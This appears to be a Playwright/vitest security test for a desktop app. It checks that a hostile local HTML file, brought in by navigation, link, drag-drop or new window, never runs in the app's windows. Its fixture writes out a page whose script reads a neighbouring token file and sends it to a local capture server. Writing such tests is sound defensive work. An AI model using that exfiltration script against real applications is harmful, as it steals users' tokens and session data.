// A local HTML file that ends up in a bridge window could read, with the file access the interface page
// needs, any file beside it (the token file, session data) and send it out. Whatever way it gets there,
// the window must keep showing the interface and the file's script must never run.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import type { Page } from 'playwright-core';
import { randomBytes } from 'node:crypto';
import { launchApp, reloadSignedIn, signInWithToken, stopApp, tempDir, until, waitForBackendReady, type RunningApp } from './harness';

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
const SECRET = randomBytes(24).toString('hex');

/** Drags the files in from outside the window and lets go at (x, y). */
async function dropFiles(p: Page, files: string[], x: number, y: number): Promise<void> {
  const cdp = await p.context().newCDPSession(p);
  const data = { items: [], files, dragOperationsMask: 1 };
  for (const type of ['dragEnter', 'dragOver', 'drop'] as const) await cdp.send('Input.dispatchDragEvent', { type, x, y, data });
  await cdp.detach();
}

describe('a hostile local page and the main window', () => {
  let app: RunningApp;
  let page: Page;
  let appUrl: string;
  let server: Server;
  /** What hostile pages sent out, by the way they were brought in. */
  const leaked: string[] = [];
  let hostileUrl: (how: string) => string;
  let dir: string;

  beforeAll(async () => {
    server = createServer((req, res) => {
      leaked.push(decodeURIComponent((req.url ?? '').slice(1)));
      res.end('ok');
    });
    await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
    const out = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    dir = tempDir('lumvarn-hostile-');
    writeFileSync(join(dir, 'auth.json'), '{"token":"stolen-token"}');
    // It reads the file beside it and sends it out; the URL says how it came in.
    writeFileSync(
      join(dir, 'hostile.html'),
      `<!doctype html><title>hostile</title><script>
        const how = location.hash.slice(1);
        fetch('auth.json').then((r) => r.text(), (e) => 'failed ' + e).then((t) => new Image().src = ${JSON.stringify(out)} + '/' + encodeURIComponent(how + ':' + t));
      </script>`,
    );
    hostileUrl = (how) => `${pathToFileURL(join(dir, 'hostile.html')).href}#${how}`;
    app = launchApp({ env: { VESKO_TOKEN_SECRET: SECRET } });
    ({ page } = await app.connect());
    await page.waitForFunction(() => (document.getElementById('root')?.childElementCount ?? 0) > 0, undefined, { timeout: 20000 });
    appUrl = page.url();
  });

  afterAll(async () => {
    if (app) await stopApp(app);
    server?.close();
  });

  const ways: [string, (p: Page, url: string) => Promise<unknown>][] = [
    ['script', (p, url) => p.evaluate((u) => void (location.href = u), url)],
    [
      'link',
      async (p, url) => {
        await p.evaluate((u) => {
          const a = document.createElement('a');
          a.id = 'lv-hostile-link';
          a.href = u;
          a.textContent = 'a link';
          a.style.cssText = 'position:fixed;left:300px;top:300px;z-index:99999;font-size:30px;background:#fff';
          document.body.appendChild(a);
        }, url);
        await p.click('#lv-hostile-link');
      },
    ],
    [
      'drop',
      // A file dragged in from the desktop and let go over the window, away from any drop zone.
      (p, url) => dropFiles(p, [decodeURIComponent(new URL(url).pathname)], 700, 60),
    ],
    ['browser navigation', (p, url) => p.goto(url).catch(() => undefined)],
  ];

  it.each(ways)('never shows it, however it comes: %s', async (how, bring) => {
    leaked.length = 0;
    await bring(page, hostileUrl(how.replace(/ /g, '-')));
    await sleep(1500);
    const shown = page.url();
    // A case that got out leaves the window elsewhere: bring it back so the next case starts from the app.
    if (shown !== appUrl) await page.goto(appUrl);
    expect({ leaked, shown }).toEqual({ leaked: [], shown: appUrl });
    expect(await page.evaluate(() => typeof window.lumvarnDesktop?.getToken)).toBe('function');
    // Refused on purpose, not a page that failed to load.
    expect(app.output()).not.toContain('Failed to load: file:');
    // A drop away from the drop zones is refused by the page itself: the browser is not even asked to
    // show the file (it would open it in a tab of its own).
    if (how === 'drop') expect(app.output()).not.toContain('Closing a browser window the app did not open');
    else expect(app.output()).toContain(`Refused to show a page that is not the app's own: ${pathToFileURL(join(dir, 'hostile.html')).href}`);
  });

  it('a browser window the app did not open is closed before its page sends anything out', async () => {
    leaked.length = 0;
    // What a file dropped where the browser opens it in a tab of its own, or a shortcut's new window, looks like.
    const cdp = await page.context().browser()!.newBrowserCDPSession();
    await cdp.send('Target.createTarget', { url: hostileUrl('new-window') }).catch(() => undefined);
    await sleep(1500);
    await cdp.detach();
    expect(leaked).toEqual([]);
    expect(app.output()).toContain('Closing a browser window the app did not open');
  });

  it('still reloads and routes its own page', async () => {
    await page.reload();
    await page.waitForFunction(() => (document.getElementById('root')?.childElementCount ?? 0) > 0, undefined, { timeout: 20000 });
    expect(page.url()).toBe(appUrl);
    expect(await page.evaluate(() => window.lumvarnDesktop!.getToken())).toEqual({ success: true, token: null });
  });

  it('hands a web address it was sent to where refused links go, and stays', async () => {
    const pushed = await page.evaluate(async () => {
      const urls: string[] = [];
      window.lumvarnDesktop!.onNewBrowserWindow((u) => urls.push(u));
      const a = document.createElement('a');
      a.href = 'https://example.invalid/plain-link';
      document.body.appendChild(a);
      a.click();
      a.remove();
      const deadline = Date.now() + 5000;
      while (!urls.length && Date.now() < deadline) await new Promise((r) => setTimeout(r, 20));
      return urls;
    });
    expect(pushed).toEqual(['https://example.invalid/plain-link']);
    expect(page.url()).toBe(appUrl);
  });

  it('an app window keeps to its page too', async () => {
    leaked.length = 0;
    const before = new Set(page.context().pages());
    expect(await page.evaluate(() => window.lumvarnDesktop!.openAppWindow('/memory'))).toEqual({ success: true });
    const appWindow = await until(() => page.context().pages().find((p) => !before.has(p)), 'the app window', 15000);
    await appWindow.waitForFunction(() => !!window.lumvarnDesktop, undefined, { timeout: 15000 });
    const routeUrl = appWindow.url();
    await appWindow.evaluate((u) => void (location.href = u), hostileUrl('app-window'));
    await sleep(1500);
    expect({ leaked, shown: appWindow.url() }).toEqual({ leaked: [], shown: routeUrl });
    await appWindow.close();
  });

  it('keeps its drop zones: a table dropped on the welcome page is staged', async () => {
    const csv = join(dir, 'sales.csv');
    writeFileSync(csv, 'store,sales\nnorth,120\nsouth,95\n');
    await signInWithToken(page, SECRET);
    await waitForBackendReady(page);
    await reloadSignedIn(page);
    await page.getByRole('button', { name: '新建对话' }).first().click();
    const welcome = page.locator('[data-testid="welcome-page"]');
    await welcome.waitFor({ timeout: 30000 });
    const box = (await welcome.boundingBox())!;
    await dropFiles(page, [csv], box.x + box.width / 2, box.y + box.height / 2);
    await page.getByText('sales.csv').first().waitFor({ timeout: 15000 });
    expect(page.url().split('#')[0]).toBe(appUrl.split('#')[0]);
  });
});
